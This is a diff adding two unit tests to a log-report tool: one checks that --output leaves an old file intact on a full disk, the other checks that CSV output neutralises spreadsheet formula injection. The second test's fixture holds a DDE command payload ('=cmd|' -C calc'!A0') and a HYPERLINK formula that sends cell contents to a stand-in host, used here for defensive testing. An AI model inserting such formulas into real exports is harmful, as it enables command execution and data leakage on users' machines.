@@ -4,6 +4,7 @@
 #include "model/clsFileList.h"
 
 #include "support/report_run.h"
+#include "support/small_file_system.h"
 #include "support/temp_folder.h"
 #include "support/unprivileged.h"
 
@@ -251,6 +252,58 @@ TEST(report, WriteErrorsAreReported)
     EXPECT_EQ(run_report({folder.path().string()}, out, err), 1);
     EXPECT_EQ(err.str(), "brimwold-report: cannot write the report: "
                              + std::make_error_code(std::errc::no_space_on_device).message() + "\n");
+}
+
+// --output writes the report into the file, whole or not at all: on a full
+// disk the old file stays as it was and the report exits 1 saying why.
+TEST(report, OutputFileIsWrittenWholeOrLeftAsItWas)
+{
+    const TempFolder folder;
+    folder.write("Uploads.log", kUploads);
+    folder.write("Downloads.log", kDownloads);
+    const std::string file = (folder.path() / "report.csv").string();
+    const Result written = report(kEnglish, {folder.path().string(), "--format", "csv", "--output", file});
+    EXPECT_EQ(written.code, 0) << written.err;
+    EXPECT_TRUE(written.out.empty());
+    std::ifstream in(file, std::ios::binary);
+    const std::string text((std::istreambuf_iterator<char>(in)), std::istreambuf_iterator<char>());
+    EXPECT_EQ(text, report(kEnglish, {folder.path().string(), "--format", "csv"}).out);
+
+    const testing::SmallFileSystem disk(16);
+    if (!disk.mounted()) GTEST_SKIP() << "a small file system is mounted only when the tests run as root";
+    std::string many;
+    for (int i = 0; i < 2000; ++i) {
+        many += "2004-02-11 08:02: Video\\clip" + std::to_string(i) + ".mpg uploaded to user" + std::to_string(i)
+              + ", 10485760 (10485760), 48.77 kB/s, 0:03:30\r\n";
+    }
+    folder.write("Uploads.log", many);
+    const std::string full = (disk.path() / "report.csv").string();
+    std::ofstream(full) << "last week's report";
+    const Result failed = report(kEnglish, {folder.path().string(), "--output", full});
+    EXPECT_EQ(failed.code, 1);
+    EXPECT_EQ(failed.err.substr(0, 200), "brimwold-report: could not write " + full + ": "
+                              + std::make_error_code(std::errc::no_space_on_device).message() + "\n");
+    std::ifstream old(full, std::ios::binary);
+    EXPECT_EQ(std::string((std::istreambuf_iterator<char>(old)), std::istreambuf_iterator<char>()).substr(0, 200),
+              "last week's report");
+}
+
+// A remote user's nickname or file name that a spreadsheet would run as a
+// formula is written as text in CSV; numbers and TSV are left as they are.
+TEST(report, CsvNamesNeverReadAsFormulas)
+{
+    const TempFolder folder;
+    folder.write("Uploads.log",
+                 crlf_lines({"2004-02-11 08:02: D:\\Share\\=cmd|' -C calc'!A0 uploaded to =HYPERLINK(\"http://x/?\"&A1,\"click\"), "
+                             "1000000 (1000000), 1.00 kB/s, 0:00:01"}));
+    const std::string nick = "=HYPERLINK(\"http://x/?\"&A1,\"click\")";
+    const Result csv = report(kEnglish, {folder.path().string(), "--format", "csv", "--user", nick});
+    EXPECT_EQ(csv.code, 0) << csv.err;
+    EXPECT_NE(csv.out.find("\r\n\"'=HYPERLINK(\"\"http://x/?\"\"&A1,\"\"click\"\")\",1.00,0.00\r\n"), std::string::npos)
+        << csv.out;
+    EXPECT_NE(csv.out.find("\r\n'=cmd|' -C calc'!A0,1000.000,"), std::string::npos) << csv.out;
+    const Result tsv = report(kEnglish, {folder.path().string()});
+    EXPECT_NE(tsv.out.find("\n" + nick + "\t1.00\t0.00\n"), std::string::npos) << tsv.out;
 }
 
 // Names with controls are shown escaped, so rows stay rows and the terminal
